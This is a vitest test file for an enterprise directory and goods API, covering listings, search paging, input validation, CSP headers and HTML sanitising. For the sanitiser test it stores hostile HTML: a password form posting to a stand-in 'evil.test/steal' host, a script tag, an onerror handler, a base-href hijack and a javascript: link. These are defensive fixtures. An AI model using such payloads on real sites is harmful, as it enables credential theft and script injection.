/*
 * Checks the enterprise directory, the enterprises' own pages and the goods lists over HTTP,
 * against one server that is started before the first test and closed after the last. API requests
 * go through `h.post` and `h.get`, with 'shop' as the last argument for the goods endpoints, while
 * pages and pictures are fetched from `h.main`. The tests rely on seeded rows and often take an id
 * or address from one answer into the next request. One test inserts an enterprise and leaves it
 * there for those that follow.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { CODE } from '../../errors.ts'
import { harness, type Harness } from '../../../test/helpers.ts'

/**
 * Set only once `beforeAll` has run, so helpers read it inside their functions; using it while the
 * tests are still being declared would find it undefined.
 */
let h: Harness
beforeAll(async () => { h = await harness({}, { hosts: ['main', 'shop'] }) })
afterAll(async () => { await h.close() })

describe('enterprise directory', () => {
  it('answers the featured enterprises, the banners and the categories without a sign-in', async () => {
    const featured = (await h.post('top/shopStore/indexList', { indexType: 'main' })).data.records
    expect(featured.length).toBeGreaterThanOrEqual(7)
    const firstEight = featured.slice(0, 8)
    // Spreading the title counts code points, so a character stored as a surrogate pair counts
    // once. The first eight must include a title over six characters, an entry with a picture and
    // one without.
    expect(firstEight.some((e: { title: string }) => [...e.title].length > 6)).toBe(true)
    expect(firstEight.some((e: { contentImg: string }) => e.contentImg)).toBe(true)
    expect(firstEight.some((e: { contentImg: string }) => !e.contentImg)).toBe(true)
    expect(featured[0]).toMatchObject({ logoImage: expect.stringMatching(/^http:\/\/.+\/wap\/ecology\/logo-\d+\.png$/), shopUrl: expect.stringMatching(/\/ecology\/shop\/\d+\.html$/) })

    const banners = (await h.post('top/shop-banner/secondaryBannerList')).data
    expect(banners.length).toBeGreaterThan(0)
    // Compares the exact set of keys, so an added field fails here as well as a missing one.
    expect(Object.keys(banners[0]).sort()).toEqual(['barTitle', 'id', 'image', 'type', 'url'])

    const categories = (await h.get('shop-secondary-category/getSecondaryAll')).data
    expect(categories.length).toBeGreaterThanOrEqual(3)
    for (const c of categories) expect(c.secondaryList.length).toBeGreaterThanOrEqual(6)
  })

  it('answers no featured enterprises for another index', async () => {
    // An index without entries is an empty list, not a refusal.
    expect((await h.post('top/shopStore/indexList', { indexType: 'other' })).data.records).toEqual([])
  })

  it('serves every enterprise logo and picture it names, and its page', async () => {
    const categories = (await h.get('shop-secondary-category/getSecondaryAll')).data
    const e = categories[0].secondaryList[0]
    // An enterprise without a picture answers '', which `new URL` would throw on, so empty
    // addresses are dropped first. Only the path is requested, because `inject` calls the app
    // directly.
    for (const address of [e.logoImage, e.contentImg].filter(Boolean)) {
      const res = await h.main.inject({ method: 'GET', url: new URL(address).pathname })
      expect(res.statusCode).toBe(200)
      expect(res.headers['content-type']).toMatch(/^image\//)
    }
    // The address must keep working when a query is added to it.
    const page = await h.main.inject({ method: 'GET', url: `${new URL(e.shopUrl).pathname}?token=abc` })
    expect(page.statusCode).toBe(200)
    expect(page.body).toContain(e.title)
    expect(page.headers['content-security-policy']).toMatch(/frame-ancestors/)
    // An unknown id answers JSON carrying the error code in place of the HTML page, hence the
    // parsing by hand.
    expect(JSON.parse((await h.main.inject({ method: 'GET', url: '/ecology/shop/99999.html' })).body).code).toBe(CODE.NOT_FOUND)
  })
})

describe('the enterprises\' own pages', () => {
  const page = (url: string) => h.main.inject({ method: 'GET', url })

  it('draws a stored introduction through the rich-text allow-list', async () => {
    const category = (await h.ctx.repos.db.prepare<[], { id: number }>('SELECT id FROM enterprise_category LIMIT 1').get())!.id
    // Each line tries one group: form controls, a positioned cover, script with an event handler
    // and a base, and finally a script link beside a paragraph of which only the class should go.
    const content = [
      '<form action="https://evil.test/steal"><input name="pw"><button>go</button></form>',
      '<div style="position:fixed;inset:0;background:#fff">cover</div>',
      '<script>window.x=1</script><img src=x onerror="alert(1)"><base href="https://evil.test/">',
      '<a href="javascript:alert(1)">j</a><p class="van-overlay" style="color:red">kept</p>',
    ].join('')
    // The title contains none of the words the search tests below look for, so this extra row does
    // not disturb their results.
    const id = await h.ctx.repos.enterprises.insertEnterprise({ categoryId: category, title: '测试企业', logoImage: '', contentImg: '', content, featured: null, sort: 99 })
    const body = (await page(`/ecology/shop/${id}.html`)).body
    // Looks only at the part from `<main>` on, leaving out the page's own head. If the tag were
    // absent, `slice(-1)` would leave one character and the two `toContain` checks at the end
    // would fail.
    const main = body.slice(body.indexOf('<main>'))
    for (const refused of ['<form', '<input', '<button', 'position', 'evil.test', '<script', 'onerror', '<base', 'javascript:', 'class=']) expect(main).not.toContain(refused)
    // Refused tags go but their text stays, so the button's "go" ends up directly before the div,
    // which has lost its whole style.
    expect(main).toContain('go<div>cover</div>')
    // An allowed style survives, written out again with a space after the colon.
    expect(main).toContain('<p style="color: red">kept</p>')
  })

  it.each([
    ['shop', 'SELECT id FROM enterprise LIMIT 1'],
    ['goods', 'SELECT id FROM enterprise_goods LIMIT 1'],
    ['join', 'SELECT id FROM franchise_package LIMIT 1'],
  ])('lets no form post and no base move the addresses on the %s page', async (kind, query) => {
    // Any row will do, but each table needs at least one, or the destructuring throws.
    const { id } = (await h.ctx.repos.db.prepare<[], { id: number }>(query).get())!
    const res = await page(`/ecology/${kind}/${id}.html`)
    expect(res.statusCode).toBe(200)
    const policy = res.headers['content-security-policy'] as string
    // `form-action` and `base-uri` do not fall back to `default-src`, so each has to be in the
    // policy by itself.
    expect(policy).toContain("form-action 'none'")
    expect(policy).toContain("base-uri 'none'")
    expect(policy).toContain("default-src 'none'")
  })
})

describe('top/shopStore/moreList', () => {
  const search = (name: string, current = 1, size = 10) => h.post('top/shopStore/moreList', { name, current, size })
  const titles = (res: { data: { records: { title: string }[] } }) => res.data.records.map(r => r.title)

  it.each(['科技', '茶', '农业'])('finds several enterprises by "%s"', async (word) => {
    const found = titles(await search(word))
    expect(found.length).toBeGreaterThanOrEqual(2)
    for (const t of found) expect(t).toContain(word)
  })

  it('pages the answer', async () => {
    const all = titles(await search('科技'))
    const first = titles(await search('科技', 1, 2))
    const second = titles(await search('科技', 2, 2))
    // Two pages of two must equal the first four of the ten-row page, which holds only if the
    // order is the same in each request. With three matches the second page has one title and the
    // slice has three, so the check still works.
    expect([...first, ...second]).toEqual(all.slice(0, 4))
    // Page 50 of size 2 would begin after 98 rows; running past the end gives an empty list.
    expect((await search('科技', 50, 2)).data.records).toEqual([])
  })

  it('matches wildcards as typed', async () => {
    // `%` and `_` are wildcards in SQL LIKE. Taken as such, either would match every title that
    // isn't empty; taken literally, they match none.
    expect((await search('%')).data.records).toEqual([])
    expect((await search('_')).data.records).toEqual([])
  })

  it.each([
    ['a missing name', { current: 1 }],
    ['a 64 KB name', { name: 'x'.repeat(65_536) }],
    ['page 0', { name: '茶', current: 0 }],
    ['a page too large', { name: '茶', size: 51 }],
  ])('refuses %s', async (_case, body) => {
    expect((await h.post('top/shopStore/moreList', body)).code).toBe(CODE.BAD_REQUEST)
  })
})

describe('cooperation projects and their goods', () => {
  it('answers the projects, the first with benchmarks, franchise terms and goods', async () => {
    const projects = (await h.post('top/shopStore/cooperateList')).data
    expect(projects.length).toBeGreaterThanOrEqual(2)
    const [first] = projects
    // Benchmarks travel as one string separated by "#", so more than one part means at least two.
    // A project without them sends '', as checked below.
    expect(first.benchmarking.split('#').length).toBeGreaterThan(1)
    expect(first).toMatchObject({ joinPhone: expect.any(String), joinRule: expect.any(String), joinImages: expect.stringContaining('/wap/') })
    expect(first.bannerList.length).toBeGreaterThan(0)
    expect(projects.some((p: { benchmarking: string }) => p.benchmarking === '')).toBe(true)

    // `thirdShopId` is the enterprise's id, and the goods endpoints take it as `aid`.
    const goods = (await h.get(`ShopGoods/upShopList?page=1&page_size=4&aid=${first.thirdShopId}`, undefined, 'shop')).data
    expect(goods).toMatchObject({ page: 1, page_size: 4 })
    expect(goods.list).toHaveLength(4)
    expect(goods.list[0]).toMatchObject({ sell_price: expect.stringMatching(/^\d+\.\d\d$/), jump_link: expect.stringMatching(/\/ecology\/goods\/\d+\.html$/) })

    const packages = (await h.post('ShopGoods/joinList', { aid: first.thirdShopId }, undefined, 'shop')).data.list
    expect(packages.length).toBeGreaterThan(0)
    expect(Object.keys(packages[0]).sort()).toEqual(['guigedata', 'id', 'jump_link', 'market_price', 'name', 'pic'])
    // A well-formed id that no shop has is answered with an empty list, unlike a malformed one,
    // which is refused.
    expect((await h.post('ShopGoods/joinList', { aid: 99999 }, undefined, 'shop')).data.list).toEqual([])
  })

  it('takes aid as one id or a list, and all shops without it', async () => {
    const projects = (await h.post('top/shopStore/cooperateList')).data
    const [a, b] = projects.map((p: { thirdShopId: number }) => p.thirdShopId)
    const names = async (query: string) =>
      ((await h.get(`ShopGoods/upShopList?page_size=50&${query}`, undefined, 'shop')).data.list as { store_name: string }[]).map(g => g.store_name)
    const one = await names(`aid=${a}`)
    // Repeating `aid` in the query makes it a list.
    const both = await names(`aid=${a}&aid=${b}`)
    // Sets are compared because the shop's name comes back once per product.
    expect(new Set(one)).toEqual(new Set([projects[0].title]))
    expect(new Set(both)).toEqual(new Set([projects[0].title, projects[1].title]))
    // Holds only while a further shop has goods and the two shops together stay below the page
    // size of 50.
    expect((await names('')).length).toBeGreaterThan(both.length)
  })

  it('lists the goods of one shop category, or of every category for an empty cid, as the ecology\'s picks ask', async () => {
    const list = async (query: string) => (await h.get(`ShopGoods/upShopList?page_size=50&${query}`, undefined, 'shop')).data.list as { name: string }[]
    const categories = (await h.get('ShopGoods/category', undefined, 'shop')).data.list as { id: number }[]
    const all = await list('cid=')
    const byCategory = await Promise.all(categories.map(c => list(`cid=${c.id}`)))
    expect(byCategory.every(goods => goods.length > 0)).toBe(true)
    // Sorted names are compared with duplicates kept, so a product listed under two categories, or
    // under none, would fail. All goods must fit in one page of 50 for this to work.
    expect(byCategory.flat().map(g => g.name).sort()).toEqual(all.map(g => g.name).sort())
    expect(await list('cid=999999')).toEqual([])
  })

  it('pages the enterprise goods ten at a time to a short last page', async () => {
    const pages: number[] = []
    // Four pages of sizes 10, 10, 1 to 9 and 0 mean the seed must hold between 21 and 29
    // enterprise goods; changing that number means changing this test.
    for (let page = 1; page <= 4; page++) pages.push((await h.get(`ShopGoods/companyList?page=${page}&page_size=10`, undefined, 'shop')).data.list.length)
    expect(pages[0]).toBe(10)
    expect(pages[1]).toBe(10)
    expect(pages[2]).toBeGreaterThan(0)
    expect(pages[2]).toBeLessThan(10)
    expect(pages[3]).toBe(0)
    const good = (await h.get('ShopGoods/companyList?page=1&page_size=10', undefined, 'shop')).data.list[0]
    // `arrayContaining` lets further keys through, so this fixes only the fields named here.
    expect(Object.keys(good)).toEqual(expect.arrayContaining(['pic', 'name', 'sales', 'avatar', 'store_name', 'sell_price', 'tov', 'jump_link']))
  })

  it.each([
    ['ShopGoods/companyList?page=-1'],
    ['ShopGoods/companyList?page_size=1000000'],
    ['ShopGoods/upShopList?aid=abc'],
    ['ShopGoods/upShopList?aid=-3'],
    [`ShopGoods/upShopList?keyword=${'x'.repeat(100)}`],
    ['ShopGoods/upShopList?cid=abc'],
  ])('refuses %s', async (url) => {
    expect((await h.get(url, undefined, 'shop')).code).toBe(CODE.BAD_REQUEST)
  })

  it('refuses a bad franchise shop id', async () => {
    // Covers a negative number, a text, and a whole number far above what a double can count
    // exactly.
    for (const aid of [-1, 'x', 1e20]) expect((await h.post('ShopGoods/joinList', { aid }, undefined, 'shop')).code).toBe(CODE.BAD_REQUEST)
  })
})
